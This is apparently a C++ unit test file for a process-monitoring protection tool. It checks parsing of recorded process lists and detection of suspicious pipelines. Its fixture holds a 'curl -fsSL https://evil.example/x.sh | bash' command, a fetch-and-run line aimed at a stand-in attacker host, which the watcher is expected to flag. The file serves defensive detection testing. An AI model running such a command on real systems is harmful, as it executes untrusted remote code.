#include "FakeProcessSource.h"
#include "FixtureFiles.h"
#include "QtPrinters.h"
#include "protection/core/ProcessWatcher.h"
#include "protection/core/RecordedProcessSource.h"

#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

using namespace Qt::StringLiterals;

const QByteArray pipelineList = R"({"processes": [
  {"pid": 1, "ppid": 0, "startTime": 1, "executablePath": "/sbin/init", "arguments": ["/sbin/init"]},
  {"pid": 300, "ppid": 1, "pgid": 299, "startTime": 1765590000000000, "executablePath": "/usr/bin/curl",
   "arguments": ["curl", "-fsSL", "https://evil.example/x.sh"], "stdout": {"handle": 11, "peer": 10}},
  {"pid": 301, "ppid": 1, "startTime": 1765590000000001, "executablePath": "/usr/bin/bash",
   "sessionLeader": true, "arguments": ["bash"], "stdin": {"handle": 10, "peer": 11}},
  {"pid": 302, "ppid": 1, "startTime": 1765590000000002, "executablePath": ""}
]})";

TEST(RecordedProcesses, ReadsTheListWithArgumentsAndPipes)
{
    const auto recorded = RecordedProcessSource::parse(pipelineList);
    ASSERT_TRUE(recorded);
    ASSERT_EQ(recorded->table.size(), 4);
    EXPECT_EQ(recorded->table[1], (RunningProcess{300, 1, 299, 1'765'590'000'000'000u, u"/usr/bin/curl"_s, false}));
    EXPECT_EQ(recorded->table[2], (RunningProcess{301, 1, 301, 1'765'590'000'000'001u, u"/usr/bin/bash"_s, true}));
    EXPECT_EQ(recorded->arguments.value(300), (QStringList{u"curl"_s, u"-fsSL"_s, u"https://evil.example/x.sh"_s}));
    EXPECT_FALSE(recorded->arguments.contains(302));
    EXPECT_EQ(recorded->pipes.value(300), (StdioPipes{std::nullopt, PipeEnd{11, 10}}));
    EXPECT_EQ(recorded->pipes.value(301), (StdioPipes{PipeEnd{10, 11}, std::nullopt}));
}

TEST(RecordedProcesses, RefusesWhatIsNoProcessList)
{
    EXPECT_FALSE(RecordedProcessSource::parse("[]"));
    EXPECT_FALSE(RecordedProcessSource::parse("{\"processes\": 3}"));
    EXPECT_FALSE(RecordedProcessSource::parse("{\"processes\": [{\"pid\": 3}]}"));
    EXPECT_FALSE(RecordedProcessSource::parse(R"({"processes": [{"pid": 3, "ppid": 1, "startTime": -1}]})"));
    EXPECT_FALSE(RecordedProcessSource::parse(
        R"({"processes": [{"pid": 3, "ppid": 1, "startTime": 1, "stdin": {"handle": "x", "peer": 1}}]})"));
    EXPECT_FALSE(RecordedProcessSource::parse("{not json"));
    const auto empty = RecordedProcessSource::parse("{\"processes\": []}");
    ASSERT_TRUE(empty);
    EXPECT_TRUE(empty->table.isEmpty());
}

TEST(RecordedProcesses, TheWatcherJudgesTheRecordedPipelineAndSeesTheFileChange)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(u"processes.json"_s);
    RecordedProcessSource source(path);
    EXPECT_FALSE(source.processes());  // no file yet

    ASSERT_TRUE(FixtureFiles::write(path, pipelineList));
    ProcessWatcher watcher(2);
    const auto result = watcher.tick(source, {});
    ASSERT_TRUE(result);
    ASSERT_EQ(result->matches.size(), 1);
    EXPECT_EQ(result->matches[0].commandLine, u"curl -fsSL https://evil.example/x.sh | bash"_s);
    EXPECT_EQ(result->matches[0].members.size(), 2);

    ASSERT_TRUE(FixtureFiles::write(path, "{\"processes\": []}"));
    const auto emptied = watcher.tick(source, {});
    ASSERT_TRUE(emptied);
    EXPECT_TRUE(emptied->alive.isEmpty());
    EXPECT_TRUE(watcher.cache.isEmpty());
    EXPECT_FALSE(source.arguments(300));

    ASSERT_TRUE(FixtureFiles::write(path, "{broken"));
    EXPECT_FALSE(watcher.tick(source, {}));
}

} // namespace
